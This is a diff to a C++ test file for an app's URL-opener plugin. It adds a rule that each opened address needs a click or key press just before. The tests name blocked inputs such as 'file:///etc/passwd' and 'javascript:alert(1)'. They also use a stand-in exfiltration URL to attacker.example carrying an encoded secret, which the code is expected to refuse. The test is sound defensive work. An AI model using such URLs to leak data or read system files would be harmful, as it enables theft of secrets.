@@ -75,13 +75,28 @@ TEST_F(CapabilityTest, OnlyTheOwnOriginInTheOverlayIsGranted) {
 
 TEST_F(CapabilityTest, OpenerOpensWebMailAndPhoneAddressesOnly) {
   for (const char* url : {"https://example.com/privacy", "http://example.com", "mailto:a@b.c", "tel:+123"}) {
+    app->user_pressed();
     EXPECT_TRUE(call_from(app, "plugin:opener|open_url", json::object{{"url", url}}).ok()) << url;
   }
   for (const char* url : {"file:///etc/passwd", "javascript:alert(1)", "ftp://x", "/etc/passwd", "HTTPS://x"}) {
+    app->user_pressed();
     EXPECT_EQ(error_of(call_from(app, "plugin:opener|open_url", json::object{{"url", url}})),
               std::string("Not allowed to open url ") + url);
   }
   EXPECT_EQ(app->opened.size(), 4U);
+}
+
+// A page's script may call the opener whenever it likes; without a press
+// of the user's in the window just before, it hands nothing to the system.
+// Each press stands for one address.
+TEST_F(CapabilityTest, OpenerNeedsAPressOfTheUsersForEachAddress) {
+  const std::string leak = "https://attacker.example/?k=c2VjcmV0";
+  const std::string refused = "Not allowed to open url " + leak + ": no click or key press in the window came just before";
+  EXPECT_EQ(error_of(call_from(app, "plugin:opener|open_url", json::object{{"url", leak}})), refused);
+  app->user_pressed();
+  EXPECT_TRUE(call_from(app, "plugin:opener|open_url", json::object{{"url", "https://example.com/terms"}}).ok());
+  EXPECT_EQ(error_of(call_from(app, "plugin:opener|open_url", json::object{{"url", leak}})), refused);
+  EXPECT_EQ(app->opened, (std::vector<std::string>{"https://example.com/terms"}));
 }
 
 TEST_F(CapabilityTest, ListenersAreRegisteredAndRemoved) {
